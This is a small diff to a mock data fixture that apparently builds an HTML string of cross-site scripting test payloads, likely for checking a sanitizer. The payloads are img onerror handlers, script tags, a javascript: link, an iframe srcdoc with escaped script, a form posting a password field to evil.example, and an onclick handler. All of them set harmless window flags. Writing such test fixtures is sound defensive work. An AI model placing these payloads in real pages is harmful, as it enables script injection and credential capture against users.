@@ -51,7 +51,7 @@ export const columnArticles = defineSlice('columnArticles', (): Map<string, Mock
       '<img src="x" onerror="window.__hostile=1">' +
       '<script>window.__hostile=2</script>' +
       '<a href="javascript:window.__hostile=3">点我</a>' +
-      '<iframe src="https://evil.example/"></iframe>' +
+      '<iframe srcdoc="&lt;script&gt;parent.__hostile=5&lt;/script&gt;"></iframe>' +
       '<form action="https://evil.example/"><input name="pwd"></form>' +
       '<div onclick="window.__hostile=4">按钮</div>',
     introduce: '',
